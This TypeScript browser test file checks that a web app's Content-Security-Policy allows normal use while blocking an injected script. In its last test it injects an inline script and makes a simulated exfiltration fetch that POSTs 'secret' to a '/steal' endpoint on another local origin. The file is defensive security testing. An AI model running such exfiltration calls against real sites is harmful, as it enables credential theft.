// The page's Content-Security-Policy in Chromium: the app works under it, and it stops what an
// injected script would do with the stored credentials.
import { pagePolicy } from '../simulator/contentSecurityPolicy';
import { signIn, startApp, type AppSession } from './support';

interface Violation {
  readonly directive: string;
  readonly blocked: string;
}

declare global {
  interface Window {
    policyViolations: Violation[];
    injectedScriptRan?: boolean;
  }
}

let app: AppSession;

beforeAll(async () => {
  app = await startApp();
  await app.context.addInitScript(() => {
    window.policyViolations = [];
    document.addEventListener('securitypolicyviolation', (event) =>
      window.policyViolations.push({
        directive: event.effectiveDirective,
        blocked: event.blockedURI,
      }),
    );
  });
});
afterAll(() => app?.close());

const violations = () => app.page.evaluate(() => window.policyViolations);

it('serves the same policy as a header and in the page', async () => {
  const answer = await app.page.goto(`${app.sim.url}/`);
  const header = answer?.headers()['content-security-policy'];
  expect(header).toContain("script-src 'self'");
  expect(pagePolicy((await answer?.text()) ?? '')).toBe(header);
});

it('signs in, shows the pictures and prints a sale without a single violation', async () => {
  const { page } = app;
  await signIn(page);
  const cell = page.getByTestId('tesvan-grid').getByRole('button', { name: 'Tesvan 20' });
  await cell.click();
  await page.getByTestId('print-button').click();
  await page.getByTestId('virtual-printer-job').first().waitFor();
  await page.waitForFunction(() =>
    Array.from(document.images).some((image) => image.src.startsWith('blob:') && image.complete),
  );
  expect(await violations()).toEqual([]);
  expect(app.pageErrors).toEqual([]);
});

it('keeps an injected script from running and from sending anything to another origin', async () => {
  const outcome = await app.page.evaluate(async () => {
    const script = document.createElement('script');
    script.textContent = 'window.injectedScriptRan = true';
    document.head.append(script);
    const sent = await fetch('http://127.0.0.2:9/steal', { method: 'POST', body: 'secret' }).then(
      () => 'sent',
      () => 'refused',
    );
    return { ran: window.injectedScriptRan ?? false, sent };
  });
  expect(outcome).toEqual({ ran: false, sent: 'refused' });
  // The header and the meta tag are two policies: each reports its own refusal.
  const directives = new Set((await violations()).map((violation) => violation.directive));
  expect([...directives]).toEqual(['script-src-elem', 'connect-src']);
});
